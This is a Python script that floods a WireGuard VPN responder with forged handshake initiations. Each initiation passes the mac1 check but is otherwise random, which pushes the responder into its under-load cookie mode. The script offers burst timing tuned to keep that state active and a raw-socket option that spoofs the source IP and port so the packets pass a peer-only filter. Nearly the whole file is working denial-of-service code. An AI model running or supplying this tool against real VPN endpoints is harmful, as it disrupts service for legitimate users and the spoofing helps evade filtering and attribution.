#!/usr/bin/python3
"""Floods a WireGuard responder with handshake initiations that pass its mac1 check but carry no mac2 and
no valid content, so that it counts itself under load and answers handshakes with cookie replies.

Usage: handshake_flood.py RESPONDER_PUBLIC_KEY_B64 HOST PORT SECONDS [options]
  --burst-ms N --pause-ms N   send as fast as possible for N ms, then pause (default 200/200): the
                              responder's queue empties between bursts while its load state stays on
  --rate PPS                  instead, a steady number of initiations per second
  --source IP:PORT            send from this address (raw socket, root): for a responder whose socket
                              only takes datagrams from its one peer
"""
import argparse
import base64
import hashlib
import os
import socket
import struct
import sys
import time


def initiation(key: bytes) -> bytes:
    body = struct.pack("<I", 1) + os.urandom(4) + os.urandom(32) + os.urandom(48) + os.urandom(28)
    mac1 = hashlib.blake2s(body, key=key, digest_size=16).digest()
    return body + mac1 + bytes(16)


class Sender:
    def __init__(self, host: str, port: int, source: str | None):
        self.target = (host, port)
        self.source = source
        if source is None:
            self.sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
        else:
            # The kernel fills in the IP checksum and length; a UDP checksum of 0 means none (IPv4).
            self.sock = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
            src_ip, src_port = source.rsplit(":", 1)
            self.ip_src, self.src_port = socket.inet_aton(src_ip), int(src_port)
            self.ip_dst = socket.inet_aton(host)
        self.sock.setblocking(False)

    def frame(self, payload: bytes) -> bytes:
        if self.source is None:
            return payload
        udp = struct.pack("!HHHH", self.src_port, self.target[1], 8 + len(payload), 0) + payload
        ip = struct.pack("!BBHHHBBH4s4s", 0x45, 0, 0, 0, 0, 64, socket.IPPROTO_UDP, 0, self.ip_src, self.ip_dst)
        return ip + udp

    def send(self, frame: bytes) -> bool:
        try:
            self.sock.sendto(frame, self.target)
            return True
        except BlockingIOError:
            return False


def main() -> int:
    ap = argparse.ArgumentParser()
    ap.add_argument("public_key")
    ap.add_argument("host")
    ap.add_argument("port", type=int)
    ap.add_argument("seconds", type=float)
    ap.add_argument("--burst-ms", type=float, default=200.0)
    ap.add_argument("--pause-ms", type=float, default=200.0)
    ap.add_argument("--rate", type=float)
    ap.add_argument("--source")
    a = ap.parse_args()

    key = hashlib.blake2s(b"mac1----" + base64.b64decode(a.public_key, validate=True)).digest()
    sender = Sender(a.host, a.port, a.source)
    frames = [sender.frame(initiation(key)) for _ in range(64)]
    # Tells a waiting caller that the flood is on.
    while not sender.send(frames[0]):
        time.sleep(0.01)
    print("handshake_flood: started", file=sys.stderr, flush=True)
    sent = 1
    end = time.monotonic() + a.seconds
    while time.monotonic() < end:
        if a.rate:
            sent += sender.send(frames[sent % len(frames)])
            time.sleep(1.0 / a.rate)
            continue
        burst_end = time.monotonic() + a.burst_ms / 1000
        while time.monotonic() < burst_end:
            for f in frames:
                sent += sender.send(f)
        time.sleep(a.pause_ms / 1000)
    print(f"handshake_flood: sent {sent} initiations", file=sys.stderr)
    return 0


if __name__ == "__main__":
    sys.exit(main())
